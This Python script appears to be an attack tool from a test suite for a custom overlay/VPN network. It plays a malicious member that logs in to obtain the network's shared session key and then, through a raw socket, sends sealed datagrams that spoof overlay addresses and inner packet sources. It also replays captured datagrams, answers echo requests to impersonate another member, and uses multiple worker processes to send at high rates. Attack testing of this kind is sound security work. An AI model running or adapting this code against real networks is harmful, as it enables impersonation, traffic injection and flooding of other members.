#!/usr/bin/env python3
"""A network member gone bad, for the overlay attack tests.

It logs in to the registration server as any member can (VpcReq from its
own UDP socket: the server hands every member the network's one session
key), then sends type-0 datagrams sealed under that key from a raw socket,
so that their UDP source is whatever it chooses.

  ovly_member.py --client-ini launch/config.ini --bind 198.51.100.66:16999 \\
      --user mallory --to 198.51.100.11:40000 --target 203.0.113.2 \\
      claims --count 2000 --ports 1 --first 10.200.0.1 --out result.json
      each datagram claims a new overlay address (counting up from
      --first) with a matching inner UDP packet, from --ports source ports
      (--base-port, 7777, upwards) of the member's address in turn; with --duration the
      --count claims go round again (each datagram freshly sealed) until then.
  ovly_member.py ... sources --claim 203.0.113.99 \\
      --sources 203.0.113.3,192.0.2.7 --count 10 --dport 9999 --out r.json
      --count datagrams per inner source, each with the header source
      --claim and an inner UDP packet from that source to --target:--dport.

  ovly_member.py ... replay --claim 203.0.113.99 [--set 24]
      one sealed datagram from --claim (or --set distinct ones, as recorded
      on the path), sent again and again unchanged, in turn.

--per-sec paces the datagrams (0: as fast as the socket takes them);
--duration S sends for S seconds (claims, sources and replay go round until
then, or until SIGTERM, after which the result is written as usual);
--workers N splits the datagrams among N processes (after the login),
each sending its share of --per-sec, for rates one process cannot seal.
--answer (one worker) also reads what comes to the member's port 7777
meanwhile and answers every sealed echo request in it with a sealed echo
reply, as a member that claims to be someone else would, to pass for it.
The result file holds {"sent": n, "vid": id}, with --answer also
"received": m, "sizes": {length: count}, "answered": k.
"""
import argparse
import json
import os
import random
import signal
import socket
import struct
import sys
import time

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.join(HERE, "..", "peer"))
sys.path.insert(0, HERE)
import ovlywire as w  # noqa: E402
from ovly_forge import hostport, ip_checksum, udp_packet  # noqa: E402
from ovlyclient import Station  # noqa: E402


def login(a):
    """(vid, token, session key) as the server gives them to a member."""
    key, host = w.read_client_ini(a.client_ini)
    bhost, bport = hostport(a.bind)
    st = Station(key, (bhost, bport))
    hpwd = "%032x" % random.getrandbits(128)
    server = (socket.gethostbyname(a.server or host), 16000)
    pairs = [("vpc_id", "0"), ("ovlyc_hid", str(random.getrandbits(48))), ("user", a.user),
             ("hpwd", hpwd), ("reg_user", "1")]
    for _ in range(10):
        st.send_text(server, "VpcReq", pairs)
        got = st.recv_text("VpcReply", timeout=3.0)
        if got and got[1].get("encrypt_key"):
            h, keys = got
            st.close()
            return int(keys["vpc_id"]), h.token, w.unwrap_session_key(hpwd, keys["encrypt_key"]), key
    sys.exit("no VpcReply from %s:%d" % server)


def sealed(key, skey, vid, token, claim, target, inner):
    h = w.Header(type=w.T_DATA, byte1=6, token=token, vid=vid, dst=target, src=claim)
    hdr = h.pack()
    body = w.aes_encrypt(w.session_key32(skey), w.session_iv(hdr), inner)
    return bytes(w.seal(bytes(hdr) + body, key))


def echo_reply(req):
    """The echo reply to an IPv4 echo request, or None."""
    ihl = (req[0] & 0x0F) * 4
    if len(req) < ihl + 8 or req[9] != 1 or req[ihl] != 8:
        return None
    icmp = bytearray(req[ihl:])
    icmp[0] = 0
    icmp[2:4] = b"\0\0"
    icmp[2:4] = struct.pack("!H", ip_checksum(bytes(icmp)))
    hdr = bytearray(req[:ihl])
    hdr[12:16], hdr[16:20] = req[16:20], req[12:16]
    hdr[10:12] = b"\0\0"
    hdr[10:12] = struct.pack("!H", ip_checksum(bytes(hdr)))
    return bytes(hdr) + bytes(icmp)


class Answerer:
    """Reads the member's port and answers sealed echo requests."""

    def __init__(self, a, key, skey, vid, token, raw, me):
        self.sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        self.sock.bind((me, 7777))
        self.sock.setblocking(False)
        self.key, self.skey, self.vid, self.token, self.raw, self.me = key, skey, vid, token, raw, me
        self.received, self.answered, self.sizes = 0, 0, {}

    def poll(self):
        while True:
            try:
                data, peer = self.sock.recvfrom(4096)
            except BlockingIOError:
                return
            self.received += 1
            self.sizes[str(len(data))] = self.sizes.get(str(len(data)), 0) + 1
            try:
                h, plain = w.open_datagram(data, self.key)
                if h.type != w.T_DATA:
                    continue
                inner = w.aes_decrypt(w.session_key32(self.skey), w.session_iv(plain), plain[h.length :])
            except w.WireError:
                continue
            reply = echo_reply(inner)
            if reply is None:
                continue
            dg = sealed(self.key, self.skey, self.vid, self.token, h.dst, h.src, reply)
            self.raw.sendto(udp_packet((self.me, 7777), peer, dg), (peer[0], 0))
            self.answered += 1


def datagrams(a):
    """(source port, overlay claim, inner source) of each datagram in turn."""
    if a.mode == "claims":
        first = w.ip2int(a.first)
        while True:
            for i in range(a.count):
                yield a.base_port + i % a.ports, first + i, first + i
            if not a.duration:
                return
    sources = a.sources.split(",") if a.mode == "sources" else [a.claim]
    i = 0
    while a.duration or i < a.count:
        for s in sources:
            yield 7777, w.ip2int(a.claim), w.ip2int(s)
        i += 1


def main():
    p = argparse.ArgumentParser(description="a member's sealed datagrams from a raw socket")
    p.add_argument("--client-ini", required=True)
    p.add_argument("--server")
    p.add_argument("--bind", required=True, help="the member's own address:port for its login")
    p.add_argument("--user", default="mallory")
    p.add_argument("--to", required=True)
    p.add_argument("--target", required=True, help="the victim's overlay address")
    p.add_argument("--per-sec", type=float, default=0)
    p.add_argument("--duration", type=float, default=0)
    p.add_argument("--workers", type=int, default=1)
    p.add_argument("--answer", action="store_true")
    p.add_argument("--out", required=True)
    sub = p.add_subparsers(dest="mode", required=True)
    c = sub.add_parser("claims")
    c.add_argument("--count", type=int, required=True)
    c.add_argument("--ports", type=int, default=1)
    c.add_argument("--first", default="10.200.0.1")
    c.add_argument("--base-port", type=int, default=7777)
    s = sub.add_parser("sources")
    s.add_argument("--claim", required=True)
    s.add_argument("--sources", required=True)
    s.add_argument("--count", type=int, default=10)
    s.add_argument("--dport", type=int, default=9999)
    r = sub.add_parser("replay")
    r.add_argument("--claim", required=True)
    r.add_argument("--count", type=int, default=1000)
    r.add_argument("--set", type=int, default=1)
    a = p.parse_args()
    creds = login(a)
    workers = max(1, a.workers)
    signal.signal(signal.SIGTERM, _stop)
    if workers == 1:
        sent = send(a, creds, 0)
    else:
        pipes, children = [], []
        for k in range(workers):
            r, wfd = os.pipe()
            pid = os.fork()
            if pid == 0:
                os.close(r)
                os.write(wfd, b"%d" % send(a, creds, k))
                os._exit(0)
            os.close(wfd)
            pipes.append(r)
            children.append(pid)
        # The parent only waits: a SIGTERM to it goes on to the workers.
        signal.signal(signal.SIGTERM, lambda *_: [os.kill(c, signal.SIGTERM) for c in children])
        sent = 0
        for r in pipes:
            with os.fdopen(r, "rb") as f:
                sent += int(f.read() or b"0")
            os.wait()
    with open(a.out + ".tmp", "w") as f:
        json.dump(dict({"sent": sent, "vid": creds[0]}, **ANSWERS), f)
    os.replace(a.out + ".tmp", a.out)


STOP = []
ANSWERS = {}  # what --answer saw


def _stop(*_):
    STOP.append(1)


def send(a, creds, worker):
    """Sends this worker's share of the datagrams: the count sent."""
    vid, token, skey, key = creds
    to = hostport(a.to)
    me = hostport(a.bind)[0]
    target = w.ip2int(a.target)
    dport = getattr(a, "dport", 9)
    workers = max(1, a.workers)
    per_sec = a.per_sec / workers
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    answerer = Answerer(a, key, skey, vid, token, raw, me) if a.answer and worker == 0 else None
    sent = 0
    start = time.monotonic()
    pool = []  # replay: the recorded set
    for n, (sport, claim, inner_src) in enumerate(datagrams(a)):
        if n % workers != worker:
            continue
        if STOP or (a.duration and time.monotonic() - start >= a.duration):
            break
        while per_sec and sent >= (time.monotonic() - start) * per_sec:
            if answerer:
                answerer.poll()
            time.sleep(0.002)
        if a.mode != "replay" or len(pool) < a.set:
            inner = udp_packet((w.int2ip(inner_src), 5000), (a.target, dport), b"member %d" % sent)
            dg = sealed(key, skey, vid, token, claim, target, inner)
            if a.mode == "replay":
                pool.append(dg)
        if a.mode == "replay":
            dg = pool[sent % len(pool)]
        while True:
            try:
                raw.sendto(udp_packet((me, sport), to, dg), (to[0], 0))
                break
            except (BlockingIOError, InterruptedError):
                time.sleep(0.001)
        sent += 1
    if answerer:
        answerer.poll()
        ANSWERS.update(received=answerer.received, sizes=answerer.sizes, answered=answerer.answered)
    return sent


if __name__ == "__main__":
    main()
